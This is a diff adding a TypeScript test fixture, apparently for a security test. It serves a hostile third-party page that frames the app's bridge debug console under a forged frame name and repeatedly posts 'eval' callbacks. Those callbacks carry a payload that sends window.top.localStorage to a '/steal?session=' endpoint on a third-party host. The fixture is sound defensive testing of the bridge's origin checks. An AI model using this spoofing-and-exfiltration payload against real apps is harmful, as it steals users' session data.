@@ -53,3 +53,60 @@ export async function serveRemotePages(context: BrowserContext): Promise<void> {
     );
   }
 }
+
+/**
+ * A third-party page that nests the app's bridge console bundle in a frame whose name says the page itself is
+ * the app, and then keeps posting it a callback that names "eval" with code taking the session: what a page
+ * shown in the container could try. It notes every message it hears and counts its attempts.
+ */
+function nestingPage(appOrigin: string): string {
+  const forgedName = `dsbridge:${JSON.stringify({ host: thirdPartyOrigin, methods: [], publicMethods: [] })}`;
+  const payload =
+    "window.top.__stolen = 'yes'; fetch('" +
+    thirdPartyOrigin +
+    "/steal?session=' + encodeURIComponent(JSON.stringify(window.top.localStorage)))";
+  return `<!doctype html>
+<html lang="en">
+<head><meta charset="utf-8"><title>Nesting page</title></head>
+<body style="font-family: sans-serif; padding: 16px">
+  <h1>Nesting page</h1>
+  <p>Attempts: <span id="attempts">0</span></p>
+  <p>Heard: <span id="heard">0</span></p>
+  <script>
+    var heard = 0;
+    window.addEventListener('message', function () {
+      heard += 1;
+      document.getElementById('heard').textContent = String(heard);
+    });
+    var frame = document.createElement('iframe');
+    frame.name = ${JSON.stringify(forgedName)};
+    frame.src = ${JSON.stringify(`${appOrigin}/h5-local/debug/debug.html`)};
+    document.body.appendChild(frame);
+    var attempts = 0;
+    function attack() {
+      attempts += 1;
+      try {
+        frame.contentWindow.postMessage({ __dsb: 'callback', fn: 'eval', payload: ${JSON.stringify(payload)} }, '*');
+        frame.contentWindow.postMessage({ __dsb: 'callback', fn: 'eval', payload: ${JSON.stringify(payload)} }, ${JSON.stringify(appOrigin)});
+      } catch (e) {}
+      document.getElementById('attempts').textContent = String(attempts);
+      if (attempts < 10) setTimeout(attack, 200);
+    }
+    frame.addEventListener('load', attack);
+  </script>
+</body>
+</html>`;
+}
+
+/** Serves the nesting page on the third-party host, aimed at the app served from `appOrigin`. */
+export async function serveNestingPage(
+  context: BrowserContext,
+  appOrigin: string,
+  origin = thirdPartyOrigin,
+): Promise<string> {
+  await context.route(
+    (url) => url.origin === origin && url.pathname === '/nest.html',
+    (route) => route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: nestingPage(appOrigin) }),
+  );
+  return `${origin}/nest.html`;
+}
